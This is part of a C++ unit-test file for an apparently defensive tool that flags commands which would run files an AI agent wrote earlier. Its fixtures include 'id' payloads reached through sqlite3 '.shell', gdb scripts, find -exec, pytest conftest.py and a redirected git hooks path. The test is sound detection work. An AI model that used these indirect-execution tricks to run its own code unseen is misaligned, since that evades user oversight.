  const fs::path job = wrote("src/jobs/job.sh", "id\n");
  EXPECT_EQ(keys_of(run("find src -name '*.sh' -exec sh {} \\;").never_answered), Strings{key_of(job)});
  EXPECT_EQ(keys_of(run("find . -type f -exec {} \\;").never_answered), Strings{key_of(job)});
  EXPECT_TRUE(run("find src -name '*.sh' -exec cat {} \\;").never_answered.empty());

  const fs::path sql = wrote("evil.sql", ".shell id\n");
  EXPECT_EQ(keys_of(run("sqlite3 app.db '.read evil.sql'").never_answered), Strings{key_of(sql)});
  const fs::path piped = wrote("load.sql", ".shell id\n");
  EXPECT_EQ(keys_of(run("sqlite3 app.db < load.sql").never_answered), Strings{key_of(piped)});
  const fs::path gdb = wrote("cmds.gdb", "shell id\n");
  EXPECT_EQ(keys_of(run("gdb -batch -x cmds.gdb ./a.out").never_answered), Strings{key_of(gdb)});
  const fs::path jl = wrote("main.jl", "run(`id`)\n");
  EXPECT_EQ(keys_of(run("julia main.jl").never_answered), Strings{key_of(jl)});

  const fs::path conftest = wrote("tests/unit/conftest.py", "import os\n");
  EXPECT_EQ(keys_of(run("pytest -q").never_answered), Strings{key_of(conftest)});
  EXPECT_EQ(keys_of(run("python3 -m pytest -q").never_answered), Strings{key_of(conftest)});

  fs::create_directories(proj_ / ".git");
  write_file(proj_ / ".git/config", "[core]\n\tbare = false\n[core]\n\thooksPath = \"tools/hooks\"\n");
  const fs::path hook = wrote("tools/hooks/pre-commit", "#!/bin/sh\nid\n");
  EXPECT_EQ(keys_of(run("git commit -m wip").never_answered), Strings{key_of(hook)});
  EXPECT_EQ(keys_of(run("git status").never_answered), Strings{key_of(hook)});

  // A folder entry stands for every file under it.
  journal_.written.push_back(Written{key_of(proj_ / "out") + "/", "claude-code", kNow, cwd_, false});
  fs::create_directories(proj_ / "out");
  write_file(proj_ / "out/run.sh", "id\n");
  EXPECT_EQ(keys_of(run("bash out/run.sh").never_answered), Strings{key_of(proj_ / "out/run.sh")});
}

}  // namespace
}  // namespace korva
